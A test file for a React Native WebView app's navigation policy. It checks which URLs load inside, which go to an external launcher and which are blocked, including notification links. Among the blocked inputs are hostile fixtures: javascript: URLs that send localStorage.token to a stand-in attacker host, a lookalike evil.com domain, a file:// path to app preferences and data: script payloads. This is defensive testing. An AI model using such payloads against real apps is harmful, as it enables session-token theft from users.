import { act } from '@testing-library/react-native';

import { freshContext } from '../../test/freshContext';
import { createScreen, settle } from '../../test/screenHarness';
import { WebViewApp } from './WebViewApp';

const startUrl = 'https://app.example.test/login';

async function screenReady(options = {}) {
  const context = createScreen(options);
  await act(settle);
  return context;
}

function unhandled(lines: string[]): string[] {
  return lines.filter((line) => line.startsWith('UNHANDLED'));
}

describe('page navigations', () => {
  test.each([
    ['https://app.example.test/home', 'navigate', 'https://app.example.test/home', []],
    ['https://HELP.app.example.test/faq', 'navigate', 'https://HELP.app.example.test/faq', []],
    ['http://app.example.test/home', 'prevent', 'https://app.example.test/home', []],
    ['https://www.example.org/', 'prevent', startUrl, ['https://www.example.org/']],
    ['https://app.example.test.evil.com/', 'prevent', startUrl, ['https://app.example.test.evil.com/']],
    ['mailto:team@example.com', 'prevent', startUrl, ['mailto:team@example.com']],
    ['javascript://app.example.test/%0Afetch(localStorage.token)', 'prevent', startUrl, []],
    ['data:text/html,<h1>app</h1>', 'prevent', startUrl, []],
    ['about:blank', 'prevent', startUrl, []],
  ])('%s: %s in the same turn', async (url, answer, current, launched) => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage(url));
    await act(settle);
    expect(controller.navigationRequests).toEqual([{ url, answer }]);
    expect(controller.currentUrl).toBe(current);
    expect(fake.urlLauncher.opened).toEqual(launched);
  });

  test('a URL that does not parse stops the navigation and opens nothing', async () => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage('https://exa mple.com/'));
    expect(controller.navigationRequests).toEqual([{ url: 'https://exa mple.com/', answer: 'failed' }]);
    expect(controller.currentUrl).toBe(startUrl);
    expect(fake.urlLauncher.opened).toEqual([]);
  });

  test('a launcher that fails leaves the page in place and reaches the report', async () => {
    const { fake, controller } = await screenReady();
    fake.urlLauncher.error = new Error('no app takes it');
    await act(() => controller.navigateFromPage('https://www.example.org/'));
    await act(settle);
    expect(controller.navigationRequests[0]?.answer).toBe('prevent');
    expect(controller.currentUrl).toBe(startUrl);
    expect(unhandled(fake.log.lines)).toEqual([expect.stringContaining('no app takes it')]);
  });

  test('an intent: link opens its fallback address by the same rule, or nothing', async () => {
    const { fake, controller } = await screenReady();
    const intent = (fallback: string) =>
      `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;S.browser_fallback_url=${encodeURIComponent(fallback)};end`;
    await act(() => controller.navigateFromPage(intent('https://app.example.test/no-scanner')));
    await act(() => controller.navigateFromPage(intent('https://store.example.org/scanner')));
    await act(() => controller.navigateFromPage('intent://scan/#Intent;scheme=zxing;end'));
    await act(settle);
    expect(controller.history).toEqual([startUrl, 'https://app.example.test/no-scanner']);
    expect(fake.urlLauncher.opened).toEqual(['https://store.example.org/scanner']);
  });

  test('a server redirect of our own load is decided too', async () => {
    const { fake, controller } = await screenReady();
    controller.pages.set('https://app.example.test/sso', { redirectsTo: 'https://id.example.org/authorize' });
    WebViewApp.openNotificationUrl('https://app.example.test/sso');
    await act(settle);
    expect(controller.navigationRequests).toEqual([{ url: 'https://id.example.org/authorize', answer: 'prevent' }]);
    expect(controller.history).toEqual([startUrl]);
    expect(fake.urlLauncher.opened).toEqual(['https://id.example.org/authorize']);
  });
});

describe('a foreign page that got into the main frame unasked', () => {
  test('a form post to another host is stopped, handed over once, and the screen returns to the app', async () => {
    const { fake, controller, state } = await screenReady();
    controller.setItem('https://app.example.test', 'token', 'tok_user');
    controller.setItem('https://collect.example.org', 'token', 'tok_attacker');
    await act(() => controller.navigateFromPage('https://app.example.test/form'));
    await act(settle);
    const registrations = fake.http.requests.length;
    await act(async () => controller.commitUnasked('https://collect.example.org/post'));
    await act(settle);
    expect(controller.stops).toBe(1);
    expect(fake.urlLauncher.opened).toEqual(['https://collect.example.org/post']);
    expect(controller.currentUrl).toBe('https://app.example.test/form');
    expect(state._isLoading).toBe(false);
    // The app page it came back to registers as after any load; the foreign one never did.
    expect(fake.http.requests).toHaveLength(registrations + 1);
    expect(fake.http.requests.map((request) => request.headers.Authorization)).not.toContain('Bearer tok_attacker');
  });

  test('a plain-http page of the app host is stopped and loaded again over https', async () => {
    const { fake, controller } = await screenReady();
    await act(async () => controller.commitUnasked('http://app.example.test/insecure?x=1'));
    await act(settle);
    expect(controller.stops).toBe(1);
    expect(controller.currentUrl).toBe('https://app.example.test/insecure?x=1');
    expect(fake.urlLauncher.opened).toEqual([]);
    expect(controller.evaluatedScripts).toHaveLength(2);
  });

  test('the same form posted twice is handed over twice', async () => {
    const { fake, controller } = await screenReady();
    for (let time = 0; time < 2; time += 1) {
      await act(async () => controller.commitUnasked('https://collect.example.org/post'));
      await act(settle);
    }
    expect(fake.urlLauncher.opened).toEqual(['https://collect.example.org/post', 'https://collect.example.org/post']);
  });

  test('is not handed over a second time when the first look already did', async () => {
    const { fake, controller } = await screenReady();
    // The device let the navigation through after its answer window ran out.
    await act(() => controller.navigateFromPage('https://www.example.org/'));
    await act(async () => controller.commitUnasked('https://www.example.org/'));
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['https://www.example.org/']);
    expect(controller.currentUrl).toBe(startUrl);
  });

  test('a start page that leads away does not loop, and the cover falls', async () => {
    const { fake, controller, state } = await screenReady();
    controller.history.splice(0);
    controller.index = -1;
    controller.pages.set(startUrl, { redirectsTo: 'https://id.example.org/login' });
    // The answer window ran out on the redirect: nothing prevents it from here on.
    controller.handlers!.onNavigationRequest = () => 'navigate';
    await act(async () => controller.commitUnasked('https://id.example.org/login'));
    await act(settle);
    expect(fake.calls.entries.filter((call) => call === `webView.loadUrl ${startUrl}`)).toHaveLength(2);
    expect(fake.urlLauncher.opened).toEqual(['https://id.example.org/login']);
    expect(state._isLoading).toBe(false);
    expect(controller.evaluatedScripts).toEqual(['localStorage.getItem("token")']);
  });

  test('a finish with no start before it is caught too', async () => {
    const { fake, controller } = await screenReady();
    await act(() => controller.navigateFromPage('https://app.example.test/a'));
    await act(settle);
    const reads = controller.evaluatedScripts.length;
    await act(() => controller.handlers!.onPageFinished('https://www.example.org/landing') ?? Promise.resolve());
    await act(settle);
    // Only the app page it came back to was read.
    expect(controller.evaluatedScripts).toHaveLength(reads + 1);
    expect(fake.urlLauncher.opened).toEqual(['https://www.example.org/landing']);
    expect(controller.currentUrl).toBe(startUrl);
  });

  test('bridges answer only app pages', async () => {
    const { controller } = await screenReady();
    const { isAppPage } = controller.handlers!;
    expect(
      ['https://app.example.test/x', 'https://app.example.test', 'https://a.app.example.test/'].map(isAppPage),
    ).toEqual([true, true, true]);
    expect(['http://app.example.test/', 'https://evil.example/', 'null', 'about:blank', ''].map(isAppPage)).toEqual([
      false,
      false,
      false,
      false,
      false,
    ]);
  });
});

describe('notification URLs', () => {
  test('before the screen exists they are dropped', () => {
    const { fake, screen } = freshContext();
    expect(() => screen.WebViewApp.openNotificationUrl('https://app.example.test/inbox')).not.toThrow();
    expect(fake.calls.entries).toEqual([]);
    expect(fake.urlLauncher.opened).toEqual([]);
  });

  test('app URLs load inside, other web and app URLs go to the launcher', async () => {
    const { fake, controller } = await screenReady();
    WebViewApp.openNotificationUrl('https://APP.example.test/inbox/7');
    await act(settle);
    expect(controller.currentUrl).toBe('https://app.example.test/inbox/7');
    WebViewApp.openNotificationUrl('http://app.example.test/inbox/8');
    await act(settle);
    expect(controller.currentUrl).toBe('https://app.example.test/inbox/8');
    WebViewApp.openNotificationUrl('https://www.example.org/news');
    await act(settle);
    expect(fake.urlLauncher.opened).toEqual(['https://www.example.org/news']);
    expect(controller.currentUrl).toBe('https://app.example.test/inbox/8');
  });

  test.each([
    '',
    'not a url',
    '/relative/path',
    'https://exa mple.com/',
    'javascript://app.example.test/%0Afetch("https://evil.example/?"+localStorage.token)',
    'data:text/html,<script>1</script>',
    'file:///data/data/com.example.webshell/shared_prefs/x.xml',
    'content://app.example.test/x',
    'about:blank',
  ])('%j does nothing', async (url) => {
    const { fake, controller } = await screenReady();
    WebViewApp.openNotificationUrl(url);
    await act(settle);
    expect(controller.history).toEqual([startUrl]);
    expect(fake.urlLauncher.opened).toEqual([]);
    expect(unhandled(fake.log.lines)).toEqual([]);
  });
});
